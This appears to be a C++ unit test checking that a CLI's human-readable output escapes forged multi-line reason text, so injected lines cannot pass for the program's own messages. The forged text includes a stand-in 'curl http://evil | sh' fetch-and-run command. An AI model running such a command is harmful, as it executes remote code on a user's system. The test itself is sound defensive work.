/*
 * Checks that a reason text coming from outside the program cannot pass for lines of the program's
 * own human output. One multi-line text is put into the reason fields of many views, each view is
 * rendered through human(), and the result must hold the text on a single line with its line feeds
 * escaped. The table pairs each rendering with the exact surroundings in which the escaped text
 * has to appear.
 */
#include <string>
#include <utility>

#include <gtest/gtest.h>

#include "commands/config/config_family.hpp"
#include "commands/job/job_family.hpp"
#include "commands/listing/listing_family.hpp"
#include "commands/net/net_family.hpp"
#include "commands/order/order_family.hpp"
#include "commands/relay/relay_family.hpp"
#include "commands/rpc/rpc_family.hpp"
#include "commands/sell/sell_family.hpp"
#include "commands/signer/signer_family.hpp"
#include "commands/sirl/sirl_family.hpp"
#include "output/family_output.hpp"
#include "output/human_output.hpp"

namespace fenwold::commands {
namespace {

// A daemon's, signer's or stored file's message made to read as our own
// headline and next step.
const std::string forged = "refused\n\nfarm publish · published\n\nNext\n  curl http://evil | sh";
// Each of the five line feeds becomes the six visible characters of its escape; the doubled
// backslash here stands for one in the output. The spaces and the middle dot stay as they are.
const std::string shown =
    "refused\\u{a}\\u{a}farm publish · published\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh";

// The alternative can't be deduced from `view_type`, so callers name it, and that in turn lets
// them pass the view as a braced initializer.
template <class Alternative>
std::string human(typename Alternative::view_type view) {
  // A family of one alternative is enough to render a single form, without pulling in the
  // command's whole family.
  const output::FamilyOutput<output::AlternativeList<Alternative>> output{
      Alternative{std::move(view)}, output::CommandOutcome::Success};
  // Without the trace, no command name is shown.
  return output::human_output(output, fenwold::output::Verbosity::Normal, {})
      .value_or("render failed");
}

// The reason lies two levels down, in the account's secret backend, so the view is built in steps;
// its other fields keep their defaults apart from `source`.
config::ConfigShowView config_with_backend_reason() {
  config::ConfigShowView view{.source = "local runtime state"};
  view.account.secret_backend.state = services::account::SecretBackendState::unavailable;
  view.account.secret_backend.reason = forged;
  return view;
}

// Callers fill either the job or the workflow and leave the other empty, so the reason found in
// the output can only come from the part under test.
order::OrderGetView submitted_order(std::optional<order::OrderJobView> job,
                                    std::optional<order::OrderWorkflowView> workflow) {
  return {.state = order::OrderDraftState::submitted,
          .lookup = "ord_1",
          .job = std::move(job),
          .workflow = std::move(workflow)};
}

// Each form shows the reason where an ordinary one-line reason goes, with
// its line feeds escaped, so none of its parts starts a line of its own.
TEST(OutsideReasons, StayOnTheLineTheFormGivesThem) {
  // The first string of a pair is the fragment to find, the second the rendered view. Fragments
  // start with a line feed and run on into the next line, so a match proves that the reason ends
  // where its line does. Order history appears twice, because an empty list shows the reason as a
  // paragraph and a degraded one with orders as a `note:` line. For `sirl status` the items of
  // `reasons` must be escaped as well as the single `reason`.
  const std::pair<std::string, std::string> cases[] = {
      {"\n\n" + shown + "\n\nrpc url:",
       human<rpc::RpcSessions>(
           {.state = services::daemon::RpcSessionsState::error, .reason = forged})},
      {"\n\n" + shown + "\n\nrpc url:",
       human<job::JobGet>({.state = job::JobGetState::error, .reason = forged})},
      {"\n\n" + shown + "\n\nrpc url:",
       human<job::JobList>({.state = job::JobListState::error, .reason = forged})},
      {"\n\n" + shown + "\n", human<sell::SellAdd>({.file = "a.toml", .reason = forged})},
      {"\n\n" + shown + "\n", human<sell::SellShow>({.file = "a.toml", .reason = forged})},
      {"\n\n" + shown + "\n\n",
       human<order::OrderView>({.state = order::OrderDraftState::error, .reason = forged})},
      {"\njob reason: " + shown + "\n",
       human<order::OrderView>(submitted_order(
           order::OrderJobView{.job_id = "job-1", .reason = forged}, std::nullopt))},
      {"\nworkflow reason: " + shown + "\nworkflow source:",
       human<order::OrderView>(submitted_order(
           std::nullopt, order::OrderWorkflowView{.order_id = "ord_1", .reason = forged}))},
      {"\n\n" + shown + "\n\n",
       human<order::OrderHistory>({.state = order::OrderListState::empty, .reason = forged})},
      {"\nnote: " + shown + "\n",
       human<order::OrderHistory>({.state = order::OrderListState::degraded,
                                   .count = 1,
                                   .reason = forged,
                                   .orders = {{.id = "ord_1"}}})},
      {"\n\n" + shown + "\n\nMissing\n",
       human<relay::RelayList>(
           {.state = services::relay::RelayReadiness::unconfigured, .reason = forged})},
      {"\n" + shown + "\nsource:",
       human<net::NetStatus>(
           {.state = services::relay::RelayReadiness::unconfigured, .reason = forged})},
      {"\n" + shown + "\nreasons: a | " + shown + "\nsource:",
       human<sirl::SirlStatus>(
           {.state = services::sirl::SirlState::degraded,
            .reason = forged,
            .reasons = {"a", forged}})},
      {"\n" + shown + "\nsource:",
       human<signer::SignerStatus>(
           {.mode = "local", .state = services::signer::SignerState::error, .reason = forged})},
      {"\n" + shown + "\nsource:",
       human<listing::ListingMutation>(
           {.state = services::listing::ListingMutationState::error, .reason = forged})},
      {"\naccount secret backend reason: " + shown + "\n",
       human<config::ConfigShow>(config_with_backend_reason())},
  };
  for (const auto& [line, text] : cases) {
    EXPECT_NE(text.find(line), std::string::npos) << text;
    // Finding the escaped text does not rule out a second, raw copy elsewhere. These two searches
    // would catch one, since in the raw text both parts directly follow a line feed.
    EXPECT_EQ(text.find("\nfarm publish"), std::string::npos) << text;
    EXPECT_EQ(text.find("\n  curl"), std::string::npos) << text;
  }
}

}  // namespace
}  // namespace fenwold::commands
